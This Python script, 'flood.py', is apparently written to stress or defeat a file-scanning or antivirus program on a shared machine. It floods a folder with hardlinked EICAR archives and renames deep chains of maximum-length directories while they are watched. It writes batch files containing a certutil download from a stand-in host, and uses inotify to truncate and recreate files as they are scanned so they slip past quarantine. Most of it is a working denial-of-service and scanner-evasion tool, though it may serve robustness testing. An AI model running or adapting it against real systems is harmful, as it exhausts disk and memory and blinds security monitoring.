"""What another account may do in a folder of its own to keep the person's program busy, to fill disk and memory, or to hide
what the program tells.   flood.py FOLDER, until it is killed"""
import ctypes
import io
import itertools
import os
import sys
import time
import zipfile

top = sys.argv[1]
EICAR = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*"


def harmful_archive_with_names(folder, size, count):
    """It takes room here only once."""
    os.chdir(folder)
    with zipfile.ZipFile("0.zip", "w") as archive:
        archive.writestr("photo.jpg", os.urandom(size))
        archive.writestr("test.com", EICAR)
    for number in range(1, count):
        os.link("0.zip", f"{number}.zip")


def names_that_nobody_else_may_delete(folder):
    os.chmod(folder, 0o755)
    harmful_archive_with_names(folder, 2_000_000, 1500)


def names_that_anybody_may_delete(folder):
    harmful_archive_with_names(folder, 4_000_000, 60)


def folders_in_folders(folder):
    """Chains of them, each with a path as long as the system takes, are moved to the end of each other once they are
    watched."""
    ends = []
    for number in range(20):
        os.mkdir(f"{folder}/{number}")
        os.chdir(f"{folder}/{number}")
        for _ in range(16):
            os.mkdir("d" * 248)
            os.chdir("d" * 248)
        open("one", "w").close()
        ends.append(os.open(".", os.O_PATH))
    time.sleep(2)
    for number in range(1, 20):
        os.rename(f"{folder}/{number}", "next", dst_dir_fd=ends[number - 1])
    while True:
        for end in ends[1:]:
            os.rename("one", "other", src_dir_fd=end, dst_dir_fd=end)
            os.rename("other", "one", src_dir_fd=end, dst_dir_fd=end)


def files_that_wait_for_a_decision(folder):
    os.chdir(folder)
    for number in range(600):
        with open(f"{number}.bat", "w") as file:
            file.write(f"rem {number}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n")


def files_that_change_once_they_were_read(folder):
    """So each is found, and is another one when it is to go into quarantine. The longer its path, the more is noted."""
    IN_CLOSE_NOWRITE = 0x10
    os.chdir(folder)
    for _ in range(14):
        os.mkdir("d" * 250)
        os.chdir("d" * 250)
    libc = ctypes.CDLL(None)
    watch = libc.inotify_init1(0)
    libc.inotify_add_watch(watch, b".", IN_CLOSE_NOWRITE)
    numbers = itertools.count()

    def make():
        with open(f"{next(numbers):0200}.com", "w") as file:
            file.write(EICAR)

    for _ in range(50):
        make()
    while True:
        events = os.read(watch, 65536)
        while events:
            length = int.from_bytes(events[12:16], "little")
            name, events = events[16 : 16 + length].rstrip(b"\0"), events[16 + length :]
            try:
                if os.path.getsize(name) == 0:
                    continue
                os.truncate(name, 0)
            except FileNotFoundError:
                pass  # it went into quarantine after all
            make()


os.umask(0)
for work in [
    names_that_anybody_may_delete,
    folders_in_folders,
    names_that_nobody_else_may_delete,
    files_that_wait_for_a_decision,
    files_that_change_once_they_were_read,
]:
    os.mkdir(f"{top}/{work.__name__}")
    if os.fork() == 0:
        work(f"{top}/{work.__name__}")
        os._exit(0)
    time.sleep(1)
while True:
    time.sleep(1)
